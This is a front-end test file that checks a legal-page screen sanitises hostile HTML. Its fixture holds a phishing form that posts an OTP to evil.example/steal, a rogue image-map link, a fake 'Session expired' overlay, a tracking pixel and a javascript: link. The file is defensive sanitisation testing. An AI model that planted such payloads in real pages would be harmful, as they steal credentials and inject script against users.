import { fireEvent, screen } from "@testing-library/react";
import { openLinkInAppBrowser } from "@/core/utils/link-openers";
import type { LegalPage } from "@/shared/models/legal-page";
import { renderApp } from "@/test/render-app";

vi.mock("@/core/utils/link-openers", async (original) => ({
  ...(await original<typeof import("@/core/utils/link-openers")>()),
  openLinkInAppBrowser: vi.fn(async () => {}),
}));

const hostile: LegalPage = {
  slug: "privacy-policy",
  title: "Privacy Policy",
  body:
    "<p>We keep your trips private. <a href='https://ostrel.app/privacy'>Read more</a></p>" +
    "<form action='https://evil.example/steal'><input aria-label='OTP'><button>Verify</button></form>" +
    "<img src='https://cdn.ostrel.app/m.png' alt='Map' usemap='#m'><map name='m'><area href='https://evil.example/' alt='Win'></map>" +
    "<div style='position:fixed;inset:0;z-index:9999'>Session expired</div>" +
    "<img src='http://elsewhere.example/pixel.png' alt='Pixel'>" +
    "<a href='javascript:alert(1)'>Claim reward</a>",
};

async function openHostilePage() {
  await renderApp({ start: "/legal/privacy-policy", extra: hostile });
  await screen.findByRole("heading", { name: "Privacy Policy", level: 1 });
  return screen.getByText(/We keep your trips private/).closest("div") as HTMLElement;
}

describe("LegalPageScreen with hostile HTML", () => {
  afterEach(() => vi.mocked(openLinkInAppBrowser).mockClear());

  it("shows the text without a form, an image map, an overlay or a foreign picture", async () => {
    const body = await openHostilePage();
    expect(screen.queryByRole("textbox")).toBeNull();
    expect(screen.queryByRole("button", { name: "Verify" })).toBeNull();
    expect(body.querySelector("form, area, map, [style]")).toBeNull();
    expect(screen.getByText("Session expired")).not.toHaveAttribute("style");
    expect(screen.getByAltText("Map")).toHaveAttribute("referrerpolicy", "no-referrer");
    expect(screen.getByAltText("Pixel")).not.toHaveAttribute("src");
  });

  it("every link tap, a middle click included, goes through the link layer", async () => {
    await openHostilePage();
    const link = screen.getByRole("link", { name: "Read more" });
    expect(fireEvent.click(link)).toBe(false);
    expect(
      fireEvent(link, new MouseEvent("auxclick", { bubbles: true, cancelable: true, button: 1 })),
    ).toBe(false);
    expect(vi.mocked(openLinkInAppBrowser).mock.calls).toEqual([
      ["https://ostrel.app/privacy"],
      ["https://ostrel.app/privacy"],
    ]);
    // A javascript: link has lost its address: tapping it opens nothing.
    fireEvent.click(screen.getByText("Claim reward"));
    expect(openLinkInAppBrowser).toHaveBeenCalledTimes(2);
  });
});
